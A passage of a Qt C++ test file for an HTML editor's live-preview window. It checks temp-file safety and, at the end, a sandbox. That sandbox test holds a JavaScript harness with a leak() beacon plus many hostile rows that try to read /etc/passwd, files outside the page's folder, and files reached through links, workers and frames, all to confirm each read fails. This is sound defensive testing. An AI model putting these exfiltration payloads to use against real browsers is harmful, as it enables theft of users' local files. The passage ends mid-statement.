            if (f.kind == FindingKind::UnplayableFormat)
                lines << QString::number(f.line);
        return lines;
    };
    // Nothing asks the browser before the first preview, and the check stays silent.
    QCOMPARE(unplayable(), QStringList());

    // The preview is what asks the browser which formats it plays; the window stays open until
    // every format has an answer.
    QVERIFY(preview([](PreviewWindow &) {
        QTRY_VERIFY_WITH_TIMEOUT(cachedPlayableFormats().knowsAll(), WebTimeout);
    }));
    const PlayableFormats formats = cachedPlayableFormats();
    QCOMPARE(formats.canPlay("audio/wav"), std::optional<bool>(true));
    QCOMPARE(formats.canPlay("audio/x-ms-wma"), std::optional<bool>(false));
    // Kept for this Qt version only.
    platform::ProgramSettings &settings = platform::programSettings();
    settings.beginGroup(QStringLiteral("playableFormats"));
    // Exactly one group is stored, named "Qt-" followed by qVersion(), so answers stored under
    // another Qt version are not used.
    QCOMPARE(settings.childGroups(), QStringList{QStringLiteral("Qt-%1").arg(qVersion())});
    settings.endGroup();

    QCOMPARE(unplayable(), QStringList{QStringLiteral("1")});
    // A new window starts knowing.
    m_window.reset();
    init();
    setCode(QStringLiteral("<embed src=\"song.wma\">"));
    QCOMPARE(unplayable(), QStringList{QStringLiteral("1")});
}

void TestPreview::conversionFailureWritesNoPageAndOpensNoWindow()
{
    setCode(QStringLiteral("<p>中文</p>"));
    // A converter ICU does not have: the captured text cannot become GBK.
    platform::setEightBitConverterName("no-such-converter");
    bool windowOpened = false;
    // runPreview is called directly, with a callback that runs only once a page exists; after a
    // failed conversion it must not run.
    runPreview(m_window->editor(), m_window->capturedTextBox(), m_messages, m_window->workFolder(),
               [&](PreviewFile &) { windowOpened = true; });
    QVERIFY(!windowOpened);
    // Exactly one message box is shown: an error captioned 实时预览 with captureFailedMessage's text.
    QCOMPARE(m_messages.shown.size(), 1);
    QVERIFY(m_messages.shown.first().error);
    QCOMPARE(m_messages.shown.first().caption, QStringLiteral("实时预览"));
    QCOMPARE(m_messages.shown.first().text, captureFailedMessage());
    QVERIFY(!QFileInfo::exists(tempHtm()));
    // Not even a partial or temporary file is left in the work folder.
    QCOMPARE(QDir(m_fixture.workPath())
                 .entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot),
             QStringList());
    // The text stays in the editor.
    QCOMPARE(m_window->editor().rawText(), QStringLiteral("<p>中文</p>").toUtf8());
}

void TestPreview::folderThatDisappearsWhileTheWindowIsOpen()
{
    // The work folder goes away between the preview's write and its close (another
    // program cleans up, a removable disk leaves).
    const QString folder = m_fixture.workPath(QStringLiteral("gone"));
    QVERIFY(QDir().mkpath(folder));
    QVERIFY(m_window->workFolder().moveTo(folder));
    // Records whether the root already had temp.htm, so the check at the end is that the preview
    // added none there, not that none exists.
    const bool rootHadTempHtm = QFileInfo::exists(QStringLiteral("/temp.htm"));
    setCode(QStringLiteral("abc"));
    QVERIFY(preview([&](PreviewWindow &window) {
        QCOMPARE(readBrowserText(window.browser(), QStringLiteral("abc")), QStringLiteral("abc"));
        // The folder is removed while the window shows the page, after the browser has already
        // read the file.
        QVERIFY(QDir(folder).removeRecursively());
        // The close button's delete finds nothing and says nothing; the window still closes.
        QTest::mouseClick(window.control(QStringLiteral("超级按钮1")), Qt::LeftButton);
        QTRY_VERIFY(!window.isVisible());
    }));
    QVERIFY(m_messages.errors().isEmpty());

    // The next preview, still in the vanished folder, shows the page from a private folder
    // and says so; no temp.htm appears anywhere else (the root of the file system included).
    setCode(QStringLiteral("def"));
    QVERIFY(preview([&](PreviewWindow &window) {
        QCOMPARE(readBrowserText(window.browser(), QStringLiteral("def")), QStringLiteral("def"));
        // The note must name 临时文件夹; on failure the whole note is printed.
        QVERIFY2(noteOf(window).contains(QStringLiteral("临时文件夹")), qPrintable(noteOf(window)));
    }));
    QVERIFY(m_messages.errors().isEmpty());
    QCOMPARE(QFileInfo::exists(QStringLiteral("/temp.htm")), rootHadTempHtm);
    // The second preview did not recreate the vanished folder.
    QVERIFY(!QFileInfo::exists(folder));
}

void TestPreview::missingOrBrokenModuleIsReported_data()
{
    QTest::addColumn<QString>("contents"); // empty: no file at all
    QTest::newRow("missing") << QString();
    QTest::newRow("not a library") << QStringLiteral("not a library");
}

void TestPreview::missingOrBrokenModuleIsReported()
{
    QFETCH(QString, contents);
    const QString module = m_fixture.workPath(QStringLiteral("libbroken.so"));
    // An empty row writes nothing, so the module path names a file that does not exist.
    if (!contents.isEmpty()) {
        QFile file(module);
        QVERIFY(file.open(QIODevice::WriteOnly));
        file.write(contents.toUtf8());
    }
    platform::setBrowserModuleFile(module);
    setCode(QStringLiteral("abc"));
    const bool opened = preview();
    // The real module path is restored before any check, so a failed QVERIFY below cannot leave
    // the broken path for later slots.
    platform::setBrowserModuleFile(QStringLiteral(OHE_BROWSER_MODULE_FILE));
    QVERIFY(!opened);
    // Exactly one error mentioning 浏览器模块, and no window.
    QCOMPARE(m_messages.errors().size(), 1);
    QVERIFY2(m_messages.errors().first().contains(QStringLiteral("浏览器模块")),
             qPrintable(m_messages.errors().first()));
}

void TestPreview::foreignTempHtmIsLeftAlone_data()
{
    QTest::addColumn<QString>("kind");
    // Each row puts something at temp.htm that this preview did not write.
    QTest::newRow("the user's own page") << "page";
    QTest::newRow("a preview page made by hand") << "lookalike";
    QTest::newRow("a file of another size") << "other file";
    QTest::newRow("link to a file outside") << "link";
    QTest::newRow("dangling link") << "dangling link";
    QTest::newRow("chain of links") << "chain";
    QTest::newRow("FIFO") << "fifo";
    QTest::newRow("device") << "device";
    QTest::newRow("folder") << "folder";
    QTest::newRow("another user's preview page") << "not owned";
}

void TestPreview::foreignTempHtmIsLeftAlone()
{
    QFETCH(QString, kind);
    QTemporaryDir outside;
    const QString target = outside.filePath(QStringLiteral("target.htm"));
    // These are the link target's bytes, compared at the end to show that nothing wrote through a
    // link.
    const QByteArray targetBytes("a root-owned file, say");
    QVERIFY(writeFile(target, targetBytes));
    // This path never exists; the dangling link points at it, and the end checks that no write
    // through the link created it.
    const QString missing = outside.filePath(QStringLiteral("missing.htm"));
    const QByteArray tempName = QFile::encodeName(tempHtm());

    if (kind == QLatin1String("page")) {
        // A saved page uses PageVariant::Save, while the lookalike row uses PageVariant::Preview,
        // the very bytes a preview writes.
        QVERIFY(writeFile(tempHtm(), BuildPage("saved work", PageVariant::Save)));
    } else if (kind == QLatin1String("lookalike")) {
        // Byte for byte a preview page, but no preview of this program's wrote it.
        QVERIFY(writeFile(tempHtm(), BuildPage("saved work", PageVariant::Preview)));
    } else if (kind == QLatin1String("other file")) {
        QVERIFY(writeFile(tempHtm(), QByteArray(5000, 'z')));
    } else if (kind == QLatin1String("link")) {
        QVERIFY(QFile::link(target, tempHtm()));
    } else if (kind == QLatin1String("dangling link")) {
        QVERIFY(QFile::link(missing, tempHtm()));
    } else if (kind == QLatin1String("chain")) {
        QVERIFY(QFile::link(target, outside.filePath(QStringLiteral("middle"))));
        QVERIFY(QFile::link(outside.filePath(QStringLiteral("middle")), tempHtm()));
    } else if (kind == QLatin1String("fifo")) {
        QCOMPARE(::mkfifo(tempName.constData(), 0644), 0);
    } else if (kind == QLatin1String("device")) {
        // Making a character device node needs privilege, so the row is skipped when mknod fails.
        if (::mknod(tempName.constData(), S_IFCHR | 0666, makedev(1, 3)) != 0)
            QSKIP("this user cannot make a device node here");
    } else if (kind == QLatin1String("folder")) {
        QVERIFY(QDir(m_fixture.workPath()).mkdir(QStringLiteral("temp.htm")));
    } else {
        // This row gives a preview page to user and group 65534 with lchown, which only root may
        // do.
        if (::geteuid() != 0)
            QSKIP("only root can give a file to another user");
        QVERIFY(writeFile(tempHtm(), BuildPage("theirs", PageVariant::Preview)));
        QCOMPARE(::lchown(tempName.constData(), 65534, 65534), 0);
    }
    QVERIFY(writePicture(inFolder(QStringLiteral("near.png")), QSize(5, 7), Qt::blue));
    // Takes the type, device and inode at temp.htm with lstat, so a link or replaced file would
    // differ afterwards.
    const Entry before = entryAt(tempHtm());
    // Only regular files have contents worth comparing. Links, FIFOs, devices and folders are
    // compared by entry alone, and opening a FIFO to read it could block with no writer.
    const bool isFile = kind == QLatin1String("page") || kind == QLatin1String("lookalike") ||
                        kind == QLatin1String("other file") || kind == QLatin1String("not owned");
    const QByteArray bytesBefore = isFile ? fileBytes(tempHtm()) : QByteArray();
    const QStringList filesBefore = filesIn(m_fixture.workPath());

    setCode(QStringLiteral("<img id=\"near\" src=\"near.png\">mine"));
    QVERIFY(preview([&](PreviewWindow &window) {
        // Another name beside it, so relative addresses still resolve.
        const QString beside = inFolder(QStringLiteral("temp-1.htm"));
        QTRY_COMPARE_WITH_TIMEOUT(window.browser().url(), QUrl::fromLocalFile(beside), WebTimeout);
        QCOMPARE(readBrowserText(window.browser(), QStringLiteral("mine")), QStringLiteral("mine"));
        QTRY_COMPARE_WITH_TIMEOUT(
            evaluate(window.browser(),
                     QStringLiteral("document.getElementById('near').naturalWidth"))
                .toInt(),
            5, WebTimeout);
        QTest::mouseClick(window.control(QStringLiteral("超级按钮1")), Qt::LeftButton);
        QTRY_VERIFY(!window.isVisible());
    }));

    // The very same entry still stands at temp.htm, and a regular file there keeps its bytes.
    QVERIFY(entryAt(tempHtm()) == before);
    if (isFile)
        QCOMPARE(fileBytes(tempHtm()), bytesBefore);
    // The link target is unchanged and no file was created through the dangling link.
    QCOMPARE(fileBytes(target), targetBytes);
    QVERIFY(!QFileInfo::exists(missing));
    // The work folder holds exactly what it held before, so the close deleted temp-1.htm.
    QCOMPARE(filesIn(m_fixture.workPath()), filesBefore);
    QCOMPARE(filesIn(outside.path()).contains(QStringLiteral("missing.htm")), false);
    QVERIFY(m_messages.errors().isEmpty());
}

void TestPreview::ownLeftoverIsReplacedNotWrittenThrough()
{
    // A page left by an earlier preview (closed with Esc), with a second name for the same
    // file: the new page is a new file, the old one is not written.
    setCode(QStringLiteral("old"));
    QVERIFY(preview());
    // BuildPage with PageVariant::Preview gives exactly the bytes a preview writes, so the file
    // can be checked byte for byte.
    const QByteArray old = BuildPage("old", PageVariant::Preview);
    QCOMPARE(fileBytes(tempHtm()), old);
    // A hard link makes two names for one inode; writing the new page into the old file would
    // change second-name.htm as well.
    QCOMPARE(::link(QFile::encodeName(tempHtm()).constData(),
                    QFile::encodeName(inFolder(QStringLiteral("second-name.htm"))).constData()),
             0);

    setCode(QStringLiteral("new"));
    QVERIFY(preview([&](PreviewWindow &window) {
        QTRY_COMPARE_WITH_TIMEOUT(window.browser().url(), QUrl::fromLocalFile(tempHtm()),
                                  WebTimeout);
        QCOMPARE(readBrowserText(window.browser(), QStringLiteral("new")), QStringLiteral("new"));
        QCOMPARE(fileBytes(tempHtm()), BuildPage("new", PageVariant::Preview));
        QCOMPARE(fileBytes(inFolder(QStringLiteral("second-name.htm"))), old);
        QTest::mouseClick(window.control(QStringLiteral("超级按钮1")), Qt::LeftButton);
        QTRY_VERIFY(!window.isVisible());
    }));
    // The close deleted temp.htm and left only the second name, which still holds the old page.
    QCOMPARE(filesIn(m_fixture.workPath()), QStringList{QStringLiteral("second-name.htm")});
}

void TestPreview::pageSavedOverThePreviewIsKept()
{
    // The user previews, leaves with Esc (the file stays), then saves the page under the
    // same name. With a blank first line the saved page is byte for byte a preview page.
    setCode(QStringLiteral("\r\nmy page"));
    QVERIFY(preview());
    QVERIFY(QFileInfo::exists(tempHtm()));
    // The fake save dialog answers with temp.htm's path, so 保存文本1 saves over the preview file.
    m_fixture.saveDialog.answers = {tempHtm()};
    QTest::mouseClick(button(*m_window, "保存文本1"), Qt::LeftButton);
    const QByteArray saved = fileBytes(tempHtm());
    // isPreviewPage recognises the saved bytes as a preview page, yet the next preview must leave
    // them alone.
    QVERIFY(isPreviewPage(saved));
    QCOMPARE(saved, BuildPage("\r\nmy page", PageVariant::Save));

    setCode(QStringLiteral("next"));
    QVERIFY(preview([&](PreviewWindow &window) {
        // temp.htm is taken by the saved page, so the new preview goes to temp-1.htm beside it.
        QTRY_COMPARE_WITH_TIMEOUT(window.browser().url(),
                                  QUrl::fromLocalFile(inFolder(QStringLiteral("temp-1.htm"))),
                                  WebTimeout);
        QTest::mouseClick(window.control(QStringLiteral("超级按钮1")), Qt::LeftButton);
        QTRY_VERIFY(!window.isVisible());
    }));
    QCOMPARE(fileBytes(tempHtm()), saved);
    // The close deleted only temp-1.htm, the file it wrote, and left the saved page intact.
    QVERIFY(!QFileInfo::exists(inFolder(QStringLiteral("temp-1.htm"))));
}

void TestPreview::closeDeletesOnlyTheFileItWrote_data()
{
    QTest::addColumn<bool>("link");
    QTest::newRow("another file took its name") << false;
    QTest::newRow("a link took its name") << true;
}

void TestPreview::closeDeletesOnlyTheFileItWrote()
{
    QFETCH(bool, link);
    QTemporaryDir outside;
    const QString target = outside.filePath(QStringLiteral("target.txt"));
    QVERIFY(writeFile(target, "not the preview's"));
    setCode(QStringLiteral("abc"));
    QVERIFY(preview([&](PreviewWindow &window) {
        QCOMPARE(readBrowserText(window.browser(), QStringLiteral("abc")), QStringLiteral("abc"));
        // While the window is open something else takes the name.
        const QString replacement = inFolder(QStringLiteral("replacement"));
        if (link)
            QVERIFY(QFile::link(target, replacement));
        else
            QVERIFY(writeFile(replacement, "the user's new file"));
        // rename replaces temp.htm in one step with the new file or link, as another program might
        // while the window is open.
        QCOMPARE(::rename(QFile::encodeName(replacement).constData(),
                          QFile::encodeName(tempHtm()).constData()),
                 0);
        QTest::mouseClick(window.control(QStringLiteral("超级按钮1")), Qt::LeftButton);
        QTRY_VERIFY(!window.isVisible());
    }));
    // The replacement survived the close: it is still a link when a link took the name, and the
    // target's bytes are untouched.
    QCOMPARE(QFileInfo(tempHtm()).isSymLink(), link);
    QCOMPARE(fileBytes(tempHtm()),
             link ? QByteArray("not the preview's") : QByteArray("the user's new file"));
    QCOMPARE(fileBytes(target), QByteArray("not the preview's"));
}

void TestPreview::unwritableFolderPreviewsFromAPrivateFolder_data()
{
    QTest::addColumn<QString>("kind");
    QTest::newRow("read-only folder") << "read-only";
    QTest::newRow("immutable folder") << "immutable";
}

void TestPreview::unwritableFolderPreviewsFromAPrivateFolder()
{
    QFETCH(QString, kind);
    const QString folder = inFolder(QStringLiteral("saved here"));
    QVERIFY(QDir().mkpath(folder));
    QVERIFY(writePicture(QDir(folder).filePath(QStringLiteral("near.png")), QSize(5, 7), Qt::blue));
    if (kind == QLatin1String("read-only")) {
        // Root ignores mode bits, so for root the read-only row would test nothing.
        if (::geteuid() == 0)
            QSKIP("root writes past permission bits");
        // The owner may read and enter the folder but not create files in it.
        QVERIFY(QFile::setPermissions(folder, QFileDevice::ReadOwner | QFileDevice::ExeOwner));
    } else {
        if (!setImmutable(folder, true))
            QSKIP("this file system or user cannot set the immutable attribute");
        // Remembered so that cleanup clears the flag even when the test fails early.
        m_immutable = folder;
    }
    QVERIFY(m_window->workFolder().moveTo(folder));

    QString shownFrom;
    setCode(QStringLiteral("<img id=\"near\" src=\"near.png\">still shown"));
    QVERIFY(preview([&](PreviewWindow &window) {
        QCOMPARE(readBrowserText(window.browser(), QStringLiteral("still shown")),
                 QStringLiteral("still shown"));
        QVERIFY2(noteOf(window).contains(QStringLiteral("临时文件夹")), qPrintable(noteOf(window)));
        // Takes the folder the page was shown from out of the browser's address.
        shownFrom = QFileInfo(window.browser().url().toLocalFile()).absolutePath();
        QVERIFY(shownFrom != folder);
        // Private: no other user can read the page or put anything beside it.
        QCOMPARE(QFileInfo(shownFrom).permissions() &
                     (QFileDevice::ReadOther | QFileDevice::WriteOther | QFileDevice::ReadGroup |
                      QFileDevice::WriteGroup),
                 QFileDevice::Permissions());
        // Only relative addresses are lost.
        QCOMPARE(evaluate(window.browser(),
                          QStringLiteral("document.getElementById('near').naturalWidth"))
                     .toInt(),
                 0);
    }));
    QVERIFY(m_messages.errors().isEmpty());
    QVERIFY(!shownFrom.isEmpty());
    // The private folder was removed when the window closed.
    QVERIFY(!QFileInfo::exists(shownFrom));
    // The unwritable folder gained nothing.
    QCOMPARE(filesIn(folder), QStringList{QStringLiteral("near.png")});
    // Write permission is restored so the fixture can remove the folder; the immutable row relies
    // on cleanup for this instead.
    if (kind == QLatin1String("read-only"))
        QFile::setPermissions(folder, QFileDevice::ReadOwner | QFileDevice::WriteOwner |
                                          QFileDevice::ExeOwner);
}

void TestPreview::nothingWritableIsReportedAndOpensNoWindow()
{
    // The current folder is gone and so is the temporary folder: there is nowhere to write.
    const QString folder = inFolder(QStringLiteral("gone"));
    QVERIFY(QDir().mkpath(folder));
    QVERIFY(m_window->workFolder().moveTo(folder));
    QVERIFY(QDir(folder).removeRecursively());
    // TMPDIR is pointed at a folder that does not exist, so no private folder can be made either.
    // The old value, or its absence, is restored before any check can fail.
    const QByteArray tmpBefore = qgetenv("TMPDIR");
    qputenv("TMPDIR", QFile::encodeName(inFolder(QStringLiteral("no temporary folder"))));
    setCode(QStringLiteral("abc"));
    const bool opened = preview();
    if (tmpBefore.isNull())
        qunsetenv("TMPDIR");
    else
        qputenv("TMPDIR", tmpBefore);
    QVERIFY(!opened);
    QCOMPARE(m_messages.errors().size(), 1);
    QVERIFY2(m_messages.errors().first().contains(QStringLiteral("无法写入预览文件")),
             qPrintable(m_messages.errors().first()));
}

namespace {

// What a fragment from a stranger runs: it reads something with `code`, then hands whatever
// it got to leak(), which sends it to the listener through the row's channel. leak() is
// always called, with the secret, an error or "gave up", so the test knows the script ran.
QString hostileFragment(const QString &code, const QString &row, const QString &channel,
                        const QString &base, const QString &outside)
{
    QString page =
        QStringLiteral(R"(<div id="spot"></div><iframe id="empty" hidden></iframe><script>
var BASE = '@BASE@', OUT = '@OUT@', ROW = '@ROW@', CHANNEL = '@CHANNEL@';
var sent = false;
function leak(v) {
  if (sent) return;
  sent = true;
  var url = BASE + '/leak/' + ROW + '?' + encodeURIComponent(String(v));
  if (CHANNEL == 'image') new Image().src = url;
  else if (CHANNEL == 'fetch') fetch(url, {mode: 'no-cors'});
  else navigator.sendBeacon(url, 'x');
}
function pixel(img) {
  var c = document.createElement('canvas');
  c.width = 4; c.height = 4;
  var g = c.getContext('2d');
  g.drawImage(img, 0, 0);
  var d = g.getImageData(1, 1, 1, 1).data;
  return d[0] + '-' + d[1] + '-' + d[2];
}
function readFrame(f) {
  f.onload = function () { try { leak(f.contentDocument.documentElement.textContent); } catch (e) { leak('error ' + e); } };
}
function workerReads(kind, url) {
  var code = 'function get(u) { var x = new XMLHttpRequest(); x.open("GET", u, false); x.send(); return x.responseText; }' +
    (kind == 'shared' ? 'onconnect = function (e) { var p = e.ports[0]; try { p.postMessage(get("' + url + '")); } catch (x) { p.postMessage("error " + x); } };'
                      : 'try { postMessage(get("' + url + '")); } catch (x) { postMessage("error " + x); }');
  var address = kind == 'data' ? 'data:text/javascript,' + encodeURIComponent(code) : URL.createObjectURL(new Blob([code]));
  if (kind == 'dedicated') { var d = new Worker(address); d.onmessage = function (e) { leak(e.data); }; d.onerror = function (e) { leak('error ' + e.message); }; return; }
  var w = new SharedWorker(address);
  w.port.onmessage = function (e) { leak(e.data); };
  w.onerror = function (e) { leak('error ' + e.message); };
  w.port.start();
}
function framed(kind, url) {
  window.addEventListener('message', function (e) { leak(e.data); });
  var f = document.createElement('iframe');
  f.src = BASE + '/attack.html#' + encodeURIComponent(kind + '|' + url);
  document.body.appendChild(f);
}
function beside(name) { return location.href.replace(/[^\/]*$/, name); }
function serverFile(name, then) {
  var l = document.createElement('link');
  l.rel = 'stylesheet';
  l.onload = function () {
    var u = getComputedStyle(document.getElementById('spot')).backgroundImage.slice(5, -2);
    then(u.replace('//127.0.0.1:', '//local.test:').replace(/[^\/]*$/, name));
  };
  l.onerror = function () { leak('error: no style sheet'); };
  l.href = 'leaky.css';
  document.head.appendChild(l);
}
function syncGet(url) { var x = new XMLHttpRequest(); x.open('GET', url, false); x.send(); return x.responseText; }
setTimeout(function () { leak('gave up'); }, 4000);
try { @CODE@ } catch (e) { leak('error ' + e); }
</script>)");
    // @CODE@ is replaced last, so placeholder-like text inside a row's code stays as written. The
    // other values land inside single-quoted JavaScript strings and must hold no quote, which is
    // why callers reduce row to letters, digits and '-'.
    page.replace(QStringLiteral("@BASE@"), base)
        .replace(QStringLiteral("@OUT@"), outside)
        .replace(QStringLiteral("@ROW@"), row)
        .replace(QStringLiteral("@CHANNEL@"), channel)
        .replace(QStringLiteral("@CODE@"), code);
    return page;
}

} // namespace

void TestPreview::hostileFragmentReadsNothing_data()
{
    QTest::addColumn<QString>("code");
    QTest::addColumn<QString>("channel"); // image, fetch or beacon
    QTest::addColumn<QByteArray>("secret");

    // Each row's secret is the text its read would yield if the read worked; the test fails if it
    // appears in anything the server received.
    const QByteArray outside = "OstrelSecretOutside";
    const QByteArray inside = "OstrelSecretInside";
    // This is secret.png's colour, QColor(17, 34, 51), as pixel() would report it.
    const QByteArray pixel = "17-34-51";
    QTest::newRow("sync XHR outside") << "leak(syncGet(OUT + '/secret.txt'));"
                                      << "image" << outside;
    QTest::newRow("fetch outside")
        << "fetch(OUT + '/secret.txt').then(function (r) { return r.text(); })"
           ".then(leak, function (e) { leak('error ' + e); });"
        << "fetch" << outside;
    QTest::newRow("iframe outside") << "var f = document.createElement('iframe'); readFrame(f);"
                                       "f.src = OUT + '/secret.txt'; document.body.appendChild(f);"
                                    << "beacon" << outside;
    QTest::newRow("object outside")
        << "var o = document.createElement('object'); readFrame(o); o.data = OUT + "
           "'/secret.txt'; document.body.appendChild(o);"
        << "image" << outside;
    QTest::newRow("canvas of a picture outside")
        << "var i = new Image(); i.onload = i.onerror = function () { try { leak(pixel(i)); } "
           "catch (e) { leak('error ' + e); } }; i.src = OUT + '/secret.png';"
        << "fetch" << pixel;
    QTest::newRow("style sheet outside")
        << "var l = document.createElement('link'); l.rel = 'stylesheet'; l.onload = l.onerror "
           "= function () { try { leak(l.sheet.cssRules[0].selectorText); } catch (e) { "
           "leak('error ' + e); } }; l.href = OUT + '/secret.css'; document.head.appendChild(l);"
        << "image" << QByteArray("OstrelSecretRule");
    QTest::newRow("script outside")
        << "var s = document.createElement('script'); s.onload = s.onerror = function () { "
           "leak(window.ostrelSecret); }; s.src = OUT + '/secret.js'; "
           "document.head.appendChild(s);"
        << "beacon" << QByteArray("OstrelSecretScript");
    QTest::newRow("listing of a folder outside") << "leak(syncGet(OUT + '/'));"
                                                 << "fetch" << QByteArray("OstrelSecretName");
    // root:x:0:0 begins the usual first line of /etc/passwd, so any successful read of it carries
    // this text.
    QTest::newRow("system file") << "leak(syncGet('file:///etc/passwd'));"
                                 << "image" << QByteArray("root:x:0:0");
    QTest::newRow("XHR of a text file beside the page") << "leak(syncGet('inside.txt'));"
                                                        << "beacon" << inside;
    QTest::newRow("fetch of a text file beside the page")
        << "fetch('inside.txt').then(function (r) { return r.text(); })"
           ".then(leak, function (e) { leak('error ' + e); });"
        << "fetch" << inside;
    QTest::newRow("iframe of a text file beside the page")
        << "var f = document.createElement('iframe'); readFrame(f); f.src = 'inside.txt'; "
           "document.body.appendChild(f);"
        << "image" << inside;
    // A listing of the page's folder would include the file OstrelSecretBeside.dat.
    QTest::newRow("listing of the page's folder") << "leak(syncGet('./'));"
                                                  << "image" << QByteArray("OstrelSecretBeside");
    QTest::newRow("script beside the page")
        << "var s = document.createElement('script'); s.onload = s.onerror = function () { "
           "leak(window.ostrelSecret); }; s.src = 'inside.js'; document.head.appendChild(s);"
        << "image" << QByteArray("OstrelSecretInScript");
    QTest::newRow("shared worker from a blob reads a system file")
        << "workerReads('shared', 'file:///etc/passwd');"
        << "image" << QByteArray("root:x:0:0");
    QTest::newRow("shared worker from a blob reads a file outside")
        << "workerReads('shared', OUT + '/secret.txt');"
        << "fetch" << outside;
    QTest::newRow("shared worker from a data address reads a system file")
        << "workerReads('data', 'file:///etc/passwd');"
        << "image" << QByteArray("root:x:0:0");
    QTest::newRow("dedicated worker reads a system file")
        << "workerReads('dedicated', 'file:///etc/passwd');"
        << "beacon" << QByteArray("root:x:0:0");
    QTest::newRow("dedicated worker reads a file beside the page")
        << "workerReads('dedicated', new URL('inside.txt', location.href).href);"
        << "image" << inside;
    // inside.png is QColor(68, 85, 102). Drawing it on a canvas stays allowed (pageStillShows
    // checks that), but reading its pixels back must fail.
    QTest::newRow("canvas of a picture beside the page")
        << "var i = new Image(); i.onload = i.onerror = function () { try { leak(pixel(i)); } "
           "catch (e) { leak('error ' + e); } }; i.src = 'inside.png';"
        << "image" << QByteArray("68-85-102");
    QTest::newRow("rules of a style sheet beside the page")
        << "var l = document.createElement('link'); l.rel = 'stylesheet'; l.onload = l.onerror "
           "= function () { try { leak(l.sheet.cssRules[0].selectorText); } catch (e) { "
           "leak('error ' + e); } }; l.href = 'inside.css'; document.head.appendChild(l);"
        << "fetch" << QByteArray("OstrelSecretInsideRule");
    QTest::newRow("picture beside the page in a frame")
        << "var f = document.createElement('iframe'); readFrame(f); f.src = 'inside.svg'; "
           "document.body.appendChild(f);"
        << "image" << QByteArray("OstrelSecretSvg");
    QTest::newRow("picture beside the page in an object")
        << "var o = document.createElement('object'); readFrame(o); o.data = 'inside.svg'; "
           "document.body.appendChild(o);"
        << "beacon" << QByteArray("OstrelSecretSvg");
    QTest::newRow("fetch of a picture beside the page")
        << "fetch('inside.svg').then(function (r) { return r.text(); })"
           ".then(leak, function (e) { leak('error ' + e); });"
        << "fetch" << QByteArray("OstrelSecretSvg");
    // link.png is a symlink beside the page that points to secret.png outside; reading it would
    // give 17-34-51.
    QTest::newRow("link beside the page to a picture outside")
        << "var i = new Image(); i.onload = i.onerror = function () { try { leak(pixel(i)); } "
           "catch (e) { leak('error ' + e); } }; i.src = 'link.png';"
        << "beacon" << pixel;
    // A web page the post frames (a music player's) is a page of the web: none of the user's
    // files is its business, through whatever it starts.
    QTest::newRow("framed page's shared worker reads a system file by the preview scheme")
        << "framed('shared', 'ostrel-preview:/etc/passwd');"
        << "image" << QByteArray("root:x:0:0");
    QTest::newRow("framed page's shared worker reads a file outside by the preview scheme")
        << "framed('shared', OUT.replace('file://', 'ostrel-preview:') + '/secret.txt');"
        << "fetch" << outside;
    QTest::newRow("framed page's shared worker reads a picture beside the page")
        << "framed('shared', beside('inside.svg'));"
        << "beacon" << QByteArray("OstrelSecretSvg");
    QTest::newRow("framed page's shared worker reads a system file")
        << "framed('shared', 'file:///etc/passwd');"
        << "image" << QByteArray("root:x:0:0");
    QTest::newRow("framed page's dedicated worker reads a picture beside the page")
        << "framed('dedicated', beside('inside.svg'));"
        << "image" << QByteArray("OstrelSecretSvg");
    // The file server's address leaks through a style sheet of the folder; by a name that
    // leads to this machine, Chromium's address checks count it as the public web.
    QTest::newRow("file server's SVG in a frame by a name of this machine")
        << "serverFile('attack.svg', function (u) { var f = document.createElement('iframe'); "
           "window.addEventListener('message', function (e) { leak(e.data); }); f.src = u; "
           "document.body.appendChild(f); });"
        << "image" << QByteArray("OstrelSecretInsideRule");
    // hard.woff is a hard link to hard.txt outside, so a font request served by name from the
    // folder would carry outside bytes.
    QTest::newRow("file server's font read by a name of this machine")
        << "serverFile('hard.woff', function (u) { fetch(u).then(function (r) { return r.text(); "
           "}).then(leak, function (e) { leak('error ' + e); }); });"
        << "fetch" << QByteArray("OstrelSecretHardLink");
}

void TestPreview::hostileFragmentReadsNothing()
{
    QFETCH(QString, code);
    QFETCH(QString, channel);
    QFETCH(QByteArray, secret);

    // Files outside the page's folder, and files beside the page that are not for showing.
    QTemporaryDir outside;
    QVERIFY(writeFile(outside.filePath(QStringLiteral("secret.txt")), "OstrelSecretOutside"));
    QVERIFY(writePicture(outside.filePath(QStringLiteral("secret.png")), QSize(4, 4),
                         QColor(17, 34, 51)));
    QVERIFY(writeFile(outside.filePath(QStringLiteral("secret.css")),
                      ".OstrelSecretRule { color: red }"));
    QVERIFY(writeFile(outside.filePath(QStringLiteral("secret.js")),
                      "var ostrelSecret = 'OstrelSecretScript';"));
    // A folder whose name is the secret, so any listing of outside would carry it.
    QVERIFY(QDir(outside.path()).mkdir(QStringLiteral("OstrelSecretName")));
    QVERIFY(writeFile(inFolder(QStringLiteral("inside.txt")), "OstrelSecretInside"));
    QVERIFY(writeFile(inFolder(QStringLiteral("inside.js")),
                      "var ostrelSecret = 'OstrelSecretInScript';"));
    // A file whose name is the secret, so any listing of the page's folder would carry it.
    QVERIFY(writeFile(inFolder(QStringLiteral("OstrelSecretBeside.dat")), "x"));
    QVERIFY(writePicture(inFolder(QStringLiteral("inside.png")), QSize(4, 4), QColor(68, 85, 102)));
    QVERIFY(writeFile(inFolder(QStringLiteral("inside.css")),
                      ".OstrelSecretInsideRule { color: red }"));
    QVERIFY(writeFile(inFolder(QStringLiteral("inside.svg")),
                      "<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"40\" height=\"20\">"
                      "<text y=\"15\">OstrelSecretSvg</text></svg>"));
    // A symlink in the page's folder that leads to the picture outside.
    QVERIFY(QFile::link(outside.filePath(QStringLiteral("secret.png")),
                        inFolder(QStringLiteral("link.png"))));
    QVERIFY(writeFile(inFolder(QStringLiteral("leaky.css")),
                      "#spot { background-image: url(inside.png) }"));
    QVERIFY(writeFile(inFolder(QStringLiteral("attack.svg")),
                      "<svg xmlns=\"http://www.w3.org/2000/svg\"><script>var x = new "
                      "XMLHttpRequest(); x.open('GET', location.href.replace(/[^\\/]*$/, "
                      "'inside.css'), false); x.send(); parent.postMessage(x.responseText, '*');"
                      "</script></svg>"));
    QVERIFY(writeFile(outside.filePath(QStringLiteral("hard.txt")), "OstrelSecretHardLink"));
    QCOMPARE(::link(QFile::encodeName(outside.filePath(QStringLiteral("hard.txt"))).constData(),
                    QFile::encodeName(inFolder(QStringLiteral("hard.woff"))).constData()),
             0);

    // A Web server: leak() sends to base(), and framed pages load from it.
    TinyHttpServer server;
    // The row's name, as a JavaScript string and a path can hold it.
    const QString row =
